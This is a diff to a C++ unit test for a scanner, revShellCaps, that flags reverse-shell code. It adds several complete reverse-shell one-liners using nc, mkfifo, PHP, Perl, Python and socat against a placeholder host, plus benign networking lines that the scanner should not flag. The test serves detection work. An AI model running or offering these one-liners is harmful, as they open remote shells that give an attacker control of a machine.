@@ -163,7 +163,18 @@ TEST(RevShell, CompanionsMustShareTheWindow) {
                           "\npty.spawn(\"/bin/sh\")\n";
   EXPECT_TRUE(revShellCaps("r.py", far).empty());
   EXPECT_TRUE(revShellCaps("r.txt", near).empty()) << "the triples need a language";
-  EXPECT_EQ(revShellCaps("notes.txt", "nc -e /bin/sh 10.0.0.1 4444"), caps{"network-shell"});
+  for (const char* oneLiner : {
+           "nc -e /bin/sh 10.0.0.1 4444",
+           "rm /tmp/f;mkfifo /tmp/f;cat /tmp/f|/bin/sh -i 2>&1|nc 10.0.0.1 4444 >/tmp/f",
+           "php -r '$s=fsockopen(\"10.0.0.1\",4444);exec(\"/bin/sh -i <&3 >&3 2>&3\");'",
+           "perl -e 'use Socket;connect(S,sockaddr_in(4444,inet_aton(\"h\")));open(STDIN,\">&S\");exec(\"/bin/sh -i\");'",
+           "python3 -c 'import socket,os,pty;s=socket.socket();s.connect((\"h\",4444));os.dup2(s.fileno(),0);pty.spawn(\"/bin/sh\")'",
+           "socat tcp-connect:10.0.0.1:4444 exec:/bin/sh,pty,stderr",
+       })
+    EXPECT_EQ(revShellCaps("run.sh", oneLiner), caps{"network-shell"}) << oneLiner;
+  for (const char* ordinary : {"exec 3<>/dev/tcp/$HOST/$PORT", "nc -z localhost 5432", "os.dup2(fd, 1)",
+                               "socat TCP-LISTEN:8080,fork TCP:localhost:80"})
+    EXPECT_TRUE(revShellCaps("run.sh", ordinary).empty()) << ordinary;
 }
 
 TEST(SecretRead, DocumentsAndTestsAreQuiet) {
